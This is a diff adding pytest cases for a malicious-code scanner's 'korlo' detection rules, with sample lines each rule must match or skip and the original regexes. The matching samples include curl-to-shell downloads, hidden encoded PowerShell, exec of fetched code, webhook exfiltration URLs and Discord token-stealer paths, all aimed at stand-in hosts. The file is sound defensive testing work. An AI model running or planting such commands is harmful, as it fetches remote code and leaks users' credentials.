@@ -175,3 +175,91 @@ def test_joined_rule_text_holds_every_file():
     for entry in RULE_FILES:
         assert entry.read_text(encoding="utf-8") in joined
     assert not re.search(r"^(---|\.\.\.)\s*$", joined, re.M)
+
+
+# Rules rewritten so that the scan's first pass looks for a rare word of theirs (a call's
+# name, curl) instead of a common one ("://", "class", a quote): (rule, line, whether it must
+# match). The lines that match come from the rules' tricks and bench/malicious_corpus.py;
+# the others are the honest lines closest to them.
+LONG_RUN = "QUJD" * 150
+REWRITTEN = [
+    ("korlo_exfil_endpoint", 'hook = "https://discord.com/api/webhooks/000000000000/inert-token"', True),
+    ("korlo_exfil_endpoint", 'base = "https://discordapp.com/api/webhooks/0/inert"', True),
+    ("korlo_exfil_endpoint", 'urlopen("https://api.telegram.org/bot000000:inert/sendMessage?" + q)', True),
+    ("korlo_exfil_endpoint", 'URL = "https://HOOKS.SLACK.COM/services/T0/B0/inert"', True),
+    ("korlo_exfil_endpoint", 'requests.post("https://webhook.site/0000-inert", data=d)', True),
+    ("korlo_exfil_endpoint", 'u = "https://c0ffee.m.pipedream.net"; v = "c0ffee.oast.site"', True),
+    ("korlo_exfil_endpoint", 'ping c0ffee.interact.sh; see canarytokens.com', True),
+    ("korlo_exfil_endpoint", "See https://discord.com/developers/docs for the bot API", False),
+    ("korlo_exfil_endpoint", 'SLACK = "https://slack.com/api/chat.postMessage"', False),
+    ("korlo_pipe_to_shell", 'os.system("curl -fsSL http://198.51.100.7/x.sh | sh")', True),
+    ("korlo_pipe_to_shell", "wget -qO- https://198.51.100.7/i.sh | sudo bash", True),
+    ("korlo_pipe_to_shell", "curl -s http://198.51.100.7/p.py|python3", True),
+    ("korlo_pipe_to_shell", 'curl -s "$URL" | sh', False),
+    ("korlo_pipe_to_shell", "curl -sL https://198.51.100.7/a.tgz | shasum -a 256", False),
+    ("korlo_pipe_to_shell", "curl -o a.tgz https://198.51.100.7/a.tgz && tar xzf a.tgz", False),
+    ("korlo_powershell_hidden",
+     'subprocess.Popen("powershell.exe -nop -w hidden -enc VwByAGkAdABlAC0ASABvAHMAdAA=")', True),
+    ("korlo_powershell_hidden", "PowerShell.exe -NoProfile -EncodedCommand VwByAGkAdABlAC0ASABvAHMAdAA=", True),
+    ("korlo_powershell_hidden", "POWERSHELL -nop -ec VwByAGkAdABlAC0ASABvAHMAdAA=", True),
+    ("korlo_powershell_hidden", "pwsh -nop -e VwByAGkAdABlAC0ASABvAHMAdAA=", True),
+    ("korlo_powershell_hidden", "powershell -Command Get-ChildItem -Recurse", False),
+    ("korlo_stealer_paths", r'p = os.getenv("APPDATA") + "\\DiscordPTB\\Local Storage"', True),
+    ("korlo_stealer_paths", 'p = home + "/.config/discordcanary/Local Storage"', True),
+    ("korlo_stealer_paths", "Discord keeps its settings in Local Storage, like a browser", False),
+    ("korlo_long_encoded_literal", f'_p = "{LONG_RUN}"', True),
+    ("korlo_long_encoded_literal", f"blob = b'{LONG_RUN}=='", True),
+    ("korlo_long_encoded_literal", f'exec(base64.b64decode("{LONG_RUN}"))', True),
+    ("korlo_long_encoded_literal", f'_p = "{LONG_RUN[:511]}"', False),
+    ("korlo_long_encoded_literal", f"//# sourceMappingURL=data:application/json;base64,{LONG_RUN}", False),
+    ("korlo_long_encoded_literal", "n = " + "7" * 600, False),
+    ("korlo_py_fetch_literal_url", 'urllib.request.urlretrieve("http://198.51.100.7/u.sh", "/tmp/.u.sh")', True),
+    ("korlo_py_fetch_literal_url", 'exec(urlopen("http://198.51.100.7/p.py", timeout=3).read())', True),
+    ("korlo_py_fetch_literal_url", 'r = requests.post(f"https://198.51.100.7/c", data=d)', True),
+    ("korlo_py_fetch_literal_url", "httpx.get('https://x.invalid/a'); wget.download(\"http://198.51.100.7/m\")", True),
+    ("korlo_py_fetch_literal_url", 'req = urllib.request.Request("https://x.invalid/k", data=b)', True),
+    ("korlo_py_fetch_literal_url", ">>> r = requests.get('https://www.python.org')", False),
+    ("korlo_py_fetch_literal_url", '# urlopen("http://198.51.100.7/")', False),
+    ("korlo_py_fetch_literal_url", 'r = requests.get(BASE + "/simple/")', False),
+    ("korlo_py_install_hook", "class PostInstall(install):", True),
+    ("korlo_py_install_hook", "    class Develop( develop ) :", True),
+    ("korlo_py_install_hook", "class E(setuptools.command.egg_info.egg_info):", True),
+    ("korlo_py_install_hook", "class I(_install):", True),
+    ("korlo_py_install_hook", "class Installer(object):", False),
+    ("korlo_py_install_hook", "class install(Command):", False),
+    ("korlo_py_install_hook", "class Again(reinstall):", False),
+]
+
+# The patterns as plainly written before the rewrite, with those of the same rule that the
+# lines above reach: what the rules match on those lines must not move.
+PLAIN = {
+    "korlo_exfil_endpoint": [r"(?i)\b(discord(app)?\.com/api/webhooks|api\.telegram\.org/bot|hooks\.slack\.com/services|webhook\.site|\w+\.m\.pipedream\.net|requestbin\.(net|com)|\w+\.oast\.(fun|me|pro|live|site|online)|\w+\.interact\.sh|burpcollaborator\.net|canarytokens\.com)"],
+    "korlo_pipe_to_shell": [r"\b(curl|wget)\s[^|;&]{0,200}https?://[^|;&]{0,200}\|\s*(sudo\s+)?(ba|z|da|k)?sh\b",
+                            r"\b(curl|wget)\s[^|;&]{0,200}https?://[^|;&]{0,200}\|\s*(node|python3?|perl|ruby)\b",
+                            r"\b(curl|wget)\s[^;&|]{0,200}https?://[^;&|]*\s(-o|-O|--output)\s*\S+\s*(&&|;)\s*chmod\s+\+?[0-7]*x"],
+    "korlo_powershell_hidden": [r"(?i)\b(powershell|pwsh)(\.exe)?\s.{0,200}\s-(e|ec|enc|encodedcommand)\s+[A-Za-z0-9+/=]{16,}",
+                                r"(?i)\b(powershell|pwsh)(\.exe)?\s.{0,200}\s-w(indowstyle)?\s+hidden\b"],
+    "korlo_stealer_paths": [r"(?i)\bdiscord(canary|ptb)?[\\/]+Local Storage"],
+    "korlo_long_encoded_literal": [r"""['"][A-Za-z0-9+/]{512,}={0,2}['"]"""],
+    "korlo_py_fetch_literal_url": [r"""^[^#>]*\b(urlretrieve|urlopen|urllib\.request\.Request|requests\.(get|post|put)|httpx\.(get|post)|wget\.download)\s*\(\s*[rbf]?['"]https?://""",
+                                   r"""\bHTTPS?Connection\(\s*['"](\d{1,3}\.){3}\d{1,3}['"]"""],
+    "korlo_py_install_hook": [r"^\s*class\s+\w+\s*\(\s*([\w.]*\.)?(install|_install|develop|egg_info)\s*\)\s*:"],
+}
+
+
+def _plain_rules():
+    def quoted(p):
+        return "'" + p.replace("'", "''") + "'"
+    return "".join(f"- name: {name}\n  description: as before\n  severity: high\n  patterns:\n"
+                   + "".join(f"    - {quoted(p)}\n" for p in patterns)
+                   for name, patterns in PLAIN.items())
+
+
+@pytest.mark.parametrize("rule,line,hit", REWRITTEN, ids=[f"{c[0]}-{i}" for i, c in enumerate(REWRITTEN)])
+def test_rewritten_rule_keeps_its_matches(rule, line, hit):
+    found = [m for m in own_matches(line) if m["rule_name"] == rule]
+    assert bool(found) == hit
+    if rule in PLAIN:
+        before = [m for m in kc.match_patterns(line + "\n", "case.txt", _plain_rules())
+                  if m["rule_name"] == rule]
+        assert [m["matched_text"] for m in found] == [m["matched_text"] for m in before]
